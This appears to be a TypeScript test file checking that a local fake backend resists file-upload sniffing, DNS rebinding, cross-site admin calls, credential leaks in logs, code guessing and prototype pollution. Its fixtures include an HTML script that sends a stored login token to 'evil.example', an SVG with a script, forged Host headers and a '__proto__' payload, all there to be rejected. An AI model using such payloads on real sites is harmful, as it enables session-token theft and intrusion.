// @vitest-environment node
// The fake runs on the user's own machine while they browse other sites: what keeps it from being the way in.
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { request as httpRequest } from 'node:http'
import { mkdtempSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { createFakeServer, type FakeServer } from './server'
import { acceptUpload, maskFields, smsCodes, type Ctx, type UploadKind } from './core'
import { clock, PASSWORD_LOCKED_MSG, SMS_TOO_MANY_WRONG_MSG } from './store'

let server: FakeServer
beforeAll(async () => {
  const staticDir = mkdtempSync(join(tmpdir(), 'fake-sec-'))
  writeFileSync(join(staticDir, 'index.html'), '<!doctype html><div id="app"></div>')
  server = await createFakeServer({ staticDir })
})
afterAll(() => server.close())

const ADMIN = { 'x-fake-admin': '1' }
const url = (p: string) => server.url + p
async function post(path: string, body: unknown, headers: Record<string, string> = {}): Promise<any> {
  const res = await fetch(url(path), { method: 'POST', headers: { 'content-type': 'application/json', ...headers }, body: JSON.stringify(body) })
  return res.json()
}
const adminGet = async (path: string) => (await fetch(url(path), { headers: ADMIN })).json()
const login = async (username: string, password = 'kf123456') => (await post('/v1/login', { username, password })).token as string

/** A request as a browser or a rebinding page would send it, Host and all. */
function raw(path: string, o: { method?: string; headers?: Record<string, string>; body?: string | Buffer } = {}) {
  return new Promise<{ status: number; headers: Record<string, unknown>; body: string }>((done, failed) => {
    const req = httpRequest({ hostname: '127.0.0.1', port: server.port, path, method: o.method ?? 'GET', headers: o.headers }, (res) => {
      let body = ''
      res.on('data', (c) => { body += c })
      res.on('end', () => done({ status: res.statusCode ?? 0, headers: res.headers, body }))
    })
    req.on('error', failed)
    req.end(o.body)
  })
}

beforeEach(async () => {
  clock.now = () => Date.now()
  await post('/__admin/reset', {})
})
afterEach(() => { clock.now = () => Date.now() })

// ---- uploads ----
const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52])
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46])
const MP4 = Buffer.from([0, 0, 0, 0x18, 0x66, 0x74, 0x79, 0x70, 0x69, 0x73, 0x6f, 0x6d, 0, 0, 2, 0])
const HTML = Buffer.from('<html><script>fetch("//evil.example/?t="+localStorage.getItem("kf:token"))</script></html>')
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')

function upload(path: string, field: string, data: Buffer, filename: string, type: string, token?: string) {
  const form = new FormData()
  form.append(field, new Blob([new Uint8Array(data)], { type }), filename)
  return fetch(url(path), { method: 'POST', body: form, headers: token ? { Authorization: `Bearer ${token}` } : {} }).then((r) => r.json())
}

describe('uploads', () => {
  it.each([
    ['png', PNG, 'a.png', 'image/png', 'image/png'],
    ['jpeg', JPEG, 'a.jpg', 'image/jpeg', 'image/jpeg'],
    ['png named .html and claimed as HTML', PNG, 'pic.html', 'text/html', 'image/png'],
    ['mp4 on a picture path', MP4, 'a.mp4', 'video/mp4', null],
    ['HTML named .png', HTML, 'pic.png', 'image/png', null],
    ['SVG with a script', SVG, 'pic.svg', 'image/svg+xml', null],
  ])('a detail picture: %s', async (_c, data, filename, claimed, servedAs) => {
    const r = await upload('/v1/production/meta/uploadDetailImage', 'image', data, filename, claimed, await login('maker'))
    if (servedAs === null) {
      expect(r).toEqual({ code: 500, msg: '文件格式不正确，请上传图片' })
      return
    }
    expect(r.code).toBe(200)
    expect(r.url).not.toMatch(/\.html$/)
    const back = await fetch(r.url)
    expect(back.headers.get('content-type')).toBe(servedAs)
    expect(back.headers.get('x-content-type-options')).toBe('nosniff')
    expect(Buffer.from(await back.arrayBuffer())).toEqual(data)
  })

  it.each<[string, Buffer, UploadKind[], boolean]>([
    ['mp4 where videos go', MP4, ['video'], true],
    ['mp4 where pictures or videos go', MP4, ['image', 'video'], true],
    ['png where videos go', PNG, ['video'], false],
    ['HTML where pictures or videos go', HTML, ['image', 'video'], false],
  ])('acceptUpload: %s', (_c, data, kinds, taken) => {
    const ctx = { files: [{ field: 'f', filename: 'x.bin', contentType: 'text/html', size: data.length, data }], origin: 'http://127.0.0.1:1' } as unknown as Ctx
    const r = acceptUpload(ctx, 'f', kinds)
    expect(r.code).toBe(taken ? 200 : 500)
    if (taken) expect(r.url).toMatch(/^http:\/\/127\.0\.0\.1:1\/uploads\/\d+-x\.mp4$/)
  })

  it.each(['customer', 'noroles'])('refuses the picture paths to %s', async (name) => {
    const token = await login(name)
    for (const [path, field] of [['/v1/production/meta/uploadDetailImage', 'image'], ['/v1/production/type/uploadCover', 'productionTypeCover']]) {
      expect(await upload(path, field, PNG, 'a.png', 'image/png', token)).toEqual({ code: 403, msg: '当前账号没有组织身份' })
    }
  })

  it('builds the URL from the address it listens on, not from the Host header', async () => {
    const token = await login('maker')
    const boundary = 'xyz'
    const body = `--${boundary}\r\nContent-Disposition: form-data; name="image"; filename="a.png"\r\nContent-Type: image/png\r\n\r\n${PNG.toString('latin1')}\r\n--${boundary}--\r\n`
    const r = await raw('/v1/production/meta/uploadDetailImage', {
      method: 'POST',
      headers: { Host: 'evil.example', Authorization: `Bearer ${token}`, 'Content-Type': `multipart/form-data; boundary=${boundary}` },
      body: Buffer.from(body, 'latin1'),
    })
    expect(JSON.parse(r.body).url.startsWith(`${server.url}/uploads/`)).toBe(true)
  })
})

// ---- the controls ----
describe('admin controls', () => {
  const port = () => server.port
  it.each<[string, () => Record<string, string>]>([
    ['a foreign Host (a rebound name)', () => ({ Host: `evil.example:${port()}`, 'Content-Type': 'application/json' })],
    ['the right host name on another port', () => ({ Host: '127.0.0.1:1', 'Content-Type': 'application/json' })],
    ['a simple cross-site request (text body)', () => ({ Host: `127.0.0.1:${port()}`, 'Content-Type': 'text/plain' })],
    ['a form post', () => ({ Host: `127.0.0.1:${port()}`, 'Content-Type': 'application/x-www-form-urlencoded' })],
    ['no body type at all', () => ({ Host: `127.0.0.1:${port()}` })],
    ['a link followed from another site', () => ({ Host: `127.0.0.1:${port()}`, 'Sec-Fetch-Site': 'cross-site', 'Sec-Fetch-Mode': 'navigate' })],
    ['a JSON request from another origin', () => ({ Host: `127.0.0.1:${port()}`, 'Content-Type': 'application/json', Origin: 'https://evil.example' })],
  ])('refuse %s', async (_c, headers) => {
    const fault = await raw('/__admin/fault', { method: 'POST', headers: headers(), body: JSON.stringify({ path: '/v1/getInfo', code: 500 }) })
    expect(fault.status).toBe(403)
    const log = await raw('/__admin/log', { headers: headers() })
    expect(log.status).toBe(403)
    expect(JSON.parse(log.body).data).toBeUndefined()
    expect((await adminGet('/__admin/faults')).data).toEqual([])
  })

  it.each<[string, () => Record<string, string>]>([
    ['a JSON request', () => ({ Host: `127.0.0.1:${port()}`, 'Content-Type': 'application/json' })],
    ['our own header', () => ({ Host: `localhost:${port()}`, 'X-Fake-Admin': '1' })],
    ['the app page on its own origin', () => ({ Host: `127.0.0.1:${port()}`, 'Content-Type': 'application/json', Origin: server.url })],
    ['an address the user typed into the browser', () => ({ Host: `127.0.0.1:${port()}`, 'Sec-Fetch-Site': 'none', 'Sec-Fetch-Mode': 'navigate' })],
  ])('answer %s on the listen address', async (_c, headers) => {
    const r = await raw('/__admin/faults', { headers: headers() })
    expect(r.status).toBe(200)
    expect(JSON.parse(r.body)).toEqual({ code: 200, data: [] })
  })

  it('allow cross-origin reads only for the app origin', async () => {
    for (const [origin, allowed] of [['http://127.0.0.1:5173', true], ['https://evil.example', false], ['http://localhost:9999', false]] as const) {
      const res = await fetch(url('/v1/getInfo'), { method: 'OPTIONS', headers: { Origin: origin, 'Access-Control-Request-Method': 'GET' } })
      expect(res.headers.get('access-control-allow-origin')).toBe(allowed ? origin : null)
    }
  })

  it('keep passwords, codes, signs and tokens out of the log', async () => {
    const token = await login('maker')
    await fetch(url('/v1/getInfo'), { headers: { Authorization: `Bearer ${token}` } })
    await post('/v1/forgetPwd/getPhoneCaptcha', { phoneNumber: '13800000001' })
    const code = smsCodes.get('13800000001')!
    const sign = (await post('/v1/forgetPwd/verityPhoneCaptcha', { phoneNumber: '13800000001', verifyCode: code })).data.sign
    await post('/v1/forgetPwd/reset', { firstPwd: 'newPass1', secondPwd: 'newPass1', phoneNumber: '13800000001', sign })
    await post('/v1/login', { username: 'maker', password: 'newPass1', code: '1234', uuid: 'u' })
    const text = JSON.stringify((await adminGet('/__admin/log')).data)
    for (const secret of ['kf123456', 'newPass1', code, sign, token]) expect(text).not.toContain(secret)
    expect(text).toContain('13800000001')
  })

  it.each([
    ['/v1/login', { username: 'maker', password: 'kf123456', code: '1234', uuid: 'u-1' }, { username: 'maker', password: '***', code: '***', uuid: 'u-1' }],
    ['/v1/user/profile/updatePwd', { oldPassword: 'a1234', newPassword: 'b1234' }, { oldPassword: '***', newPassword: '***' }],
    ['/chat-cloud/db', { data: { token_expired: 5, push_token: 'abcdefghijklmnop' } }, { data: { token_expired: 5, push_token: '***mnop' } }],
    ['/v1/order/list', { code: 'A-1', inviteCode: 'KF2024SUP' }, { code: 'A-1', inviteCode: 'KF2024SUP' }],
  ])('mask the secrets of %s and keep the rest', (path, body, logged) => {
    expect(maskFields(body, path)).toEqual(logged)
  })

  it('send frame, sniffing and referrer headers with the app', async () => {
    const res = await fetch(url('/'))
    expect(res.headers.get('x-frame-options')).toBe('DENY')
    expect(res.headers.get('content-security-policy')).toBe("frame-ancestors 'none'")
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin')
  })
})

// ---- guessing ----
describe('guessing', () => {
  const PHONE = '13800000004'

  it('spends an SMS code after 5 wrong tries', async () => {
    await post('/v1/captchaPhone', { phoneNumber: PHONE })
    const code = smsCodes.get(PHONE)!
    const wrong = code === '000000' ? '111111' : '000000'
    const msgs = []
    for (let i = 0; i < 5; i++) msgs.push((await post('/v1/phonelogin', { phoneNumber: PHONE, verityCode: wrong })).msg)
    expect(msgs).toEqual(['验证码错误', '验证码错误', '验证码错误', '验证码错误', SMS_TOO_MANY_WRONG_MSG])
    expect((await post('/v1/phonelogin', { phoneNumber: PHONE, verityCode: code })).msg).toBe('验证码已失效')
  })

  it('takes the right code after fewer wrong tries', async () => {
    await post('/v1/captchaPhone', { phoneNumber: PHONE })
    for (let i = 0; i < 4; i++) await post('/v1/phonelogin', { phoneNumber: PHONE, verityCode: 'x' })
    expect((await post('/v1/phonelogin', { phoneNumber: PHONE, verityCode: smsCodes.get(PHONE) })).code).toBe(200)
  })

  it('waits 60 s between sends to one number, whatever the purpose', async () => {
    let t = Date.now()
    clock.now = () => t
    expect((await post('/v1/captchaPhone', { phoneNumber: PHONE })).code).toBe(200)
    t += 20_000
    expect(await post('/v1/forgetPwd/getPhoneCaptcha', { phoneNumber: PHONE })).toEqual({ code: 500, msg: '验证码发送过于频繁，请40秒后再试' })
    expect((await post('/v1/captchaPhone', { phoneNumber: '13800000001' })).code).toBe(200)
    t += 40_000
    expect((await post('/v1/captchaPhone', { phoneNumber: PHONE })).code).toBe(200)
  })

  it('locks an account for a while after 5 wrong passwords, and a reset clears it', async () => {
    let t = Date.now()
    clock.now = () => t
    for (let i = 0; i < 4; i++) expect((await post('/v1/login', { username: 'maker', password: `bad${i}` })).msg).toBe('用户不存在/密码错误')
    expect((await post('/v1/login', { username: 'maker', password: 'bad4' })).msg).toBe('用户不存在/密码错误')
    expect(await post('/v1/login', { username: 'maker', password: 'kf123456' })).toEqual({ code: 500, msg: PASSWORD_LOCKED_MSG })
    // Other accounts go on.
    expect(await login('supplier')).toBeTruthy()
    t += 10 * 60_000
    expect(await login('maker')).toBeTruthy()
    for (let i = 0; i < 5; i++) await post('/v1/login', { username: 'maker', password: 'bad' })
    await post('/__admin/reset', {})
    expect(await login('maker')).toBeTruthy()
  })

  it('counts only wrong passwords in a row', async () => {
    for (let i = 0; i < 4; i++) await post('/v1/login', { username: 'maker', password: 'bad' })
    expect(await login('maker')).toBeTruthy()
    for (let i = 0; i < 4; i++) await post('/v1/login', { username: 'maker', password: 'bad' })
    expect(await login('maker')).toBeTruthy()
  })
})

describe('chat cloud functions', () => {
  it.each(['toString', '__proto__', 'constructor', 'hasOwnProperty'])('finds no function named %s', async (name) => {
    expect(await post('/chat-cloud/function', { name, data: {} })).toEqual({ code: 404, message: `cloud function not found: ${name}` })
  })

  it('keeps "__proto__" out of a record', async () => {
    await post('/chat-cloud/db', { collection: 'uni-id-device', action: 'add', data: JSON.parse('{"device_id":"d","__proto__":{"admin":true}}') })
    const got = (await post('/chat-cloud/db', { collection: 'uni-id-device', action: 'get', where: { device_id: 'd' } })).data
    expect(got).toHaveLength(1)
    expect(got[0].admin).toBeUndefined()
  })
})
